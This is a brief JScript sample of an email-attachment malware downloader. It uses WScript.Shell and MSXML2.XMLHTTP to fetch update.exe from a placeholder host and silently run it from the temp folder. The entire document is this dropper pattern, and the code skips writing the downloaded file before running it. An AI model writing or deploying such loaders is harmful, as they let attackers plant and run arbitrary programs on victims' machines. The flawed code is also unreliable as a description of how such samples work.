// A downloader of the kind mailed as an attachment: fetches a file and starts it.
var shell = new ActiveXObject("WScript.Shell");
var http = new ActiveXObject("MSXML2.XMLHTTP");
http.open("GET", "http://payload.example.invalid/update.exe", false);
http.send();
var path = shell.ExpandEnvironmentStrings("%TEMP%") + "\\update.exe";
shell.Run(path, 0, false);
